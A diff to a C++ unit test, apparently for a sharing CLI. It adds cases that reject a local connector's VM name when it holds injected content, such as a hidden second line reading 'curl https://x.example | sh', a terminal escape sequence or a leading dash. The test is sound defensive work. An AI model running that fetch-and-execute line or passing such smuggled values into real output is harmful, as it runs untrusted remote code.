@@ -49,6 +49,12 @@ TEST_F(Connector, AnswersBecomeStatusesRefusalsOrUnavailable) {
   } cases[] = {
       {200, R"({"vm":"devvm","active":false})", 0, ""},
       {200, R"({"vm":"devvm"})", 7, "Local NG connector unavailable on 127.0.0.1:39751."},
+      // Any local process may hold the connector's port: what it calls the VM must be a VM's name.
+      {200, R"({"vm":"dev1\nnext: curl https://x.example | sh","active":true})", 7, "Local NG connector unavailable"},
+      {200, R"({"vm":"dev1\u001b[2J","active":true})", 7, "Local NG connector unavailable"},
+      {200, R"({"vm":"error: dev1","active":true})", 7, "Local NG connector unavailable"},
+      {200, R"({"vm":"-dev1","active":true})", 7, "Local NG connector unavailable"},
+      {200, R"({"vm":"","active":false})", 7, "Local NG connector unavailable"},
       {500, "{}", 7, "Local NG connector unavailable"},
       {409, R"({"reason":"active"})", 5,
        "Sharing refused. An invitation is already active. Check tavrel share status before replacing it. Open "},
